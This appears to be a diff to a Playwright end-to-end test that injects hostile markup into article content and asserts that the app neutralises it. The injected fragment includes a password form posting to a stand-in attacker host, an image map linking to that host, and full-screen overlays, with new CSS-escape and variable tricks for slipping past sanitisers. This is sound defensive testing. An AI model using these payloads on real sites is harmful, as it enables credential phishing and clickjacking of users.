@@ -2,14 +2,20 @@ import { expect, test, type Page } from '@playwright/test'
 import { acceptPrivacy, loginAs, open } from './helpers'
 
 // What one edited article could try: a login form posting elsewhere, an image map linking
-// elsewhere, and a layer pinned over the whole app.
+// elsewhere, and layers pinned over the whole app, plainly or by other roads.
 const HOSTILE =
   '<form action="https://evil.example/form" method="post"><input name="pwd" type="password" placeholder="hostile-pwd">' +
   '<button><span>hostile-submit</span></button></form>' +
   '<form><button type="submit"><span>hostile-reload</span></button></form>' +
   '<img usemap="#hostile" width="120" height="60" alt="hostile-map" style="display:block;background:#eee">' +
   '<map name="hostile"><area shape="rect" coords="0,0,120,60" href="https://evil.example/area"></map>' +
-  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)">hostile-layer</div>'
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.5)">hostile-layer</div>' +
+  '<div style="--p:fixed;position:var(--p);inset:0">hostile-var</div>' +
+  '<div style="posit\\69on:fixed;inset:0">hostile-escaped</div>' +
+  '<div class="van-overlay">hostile-overlay</div>' +
+  '<div class="van-popup van-popup--center">hostile-popup</div>' +
+  '<div class="van-nav-bar--fixed">hostile-bar</div>' +
+  '<div popover="manual">hostile-popover</div>'
 
 // Every text of the answer that carries markup (plain or percent-encoded) gets the hostile fragment as well.
 function inject(v: unknown): unknown {
@@ -73,7 +79,13 @@ for (const [name, address, signedIn] of views) {
       [box.x + box.width / 2, box.y + box.height / 2],
     )
     expect(onTop).toBe(true)
-    const layer = await article.getByText('hostile-layer').evaluate(el => getComputedStyle(el).position)
-    expect(layer).not.toBe('fixed')
+    // not one element of the article is pinned, whatever the road
+    const pinned = await article.evaluate(box =>
+      Array.from(box.querySelectorAll('*'))
+        .filter(el => ['fixed', 'sticky'].includes(getComputedStyle(el).position))
+        .map(el => el.outerHTML.slice(0, 80)),
+    )
+    expect(pinned).toEqual([])
+    expect(await article.locator('[popover], [class*="van-"]').count()).toBe(0)
   })
 }
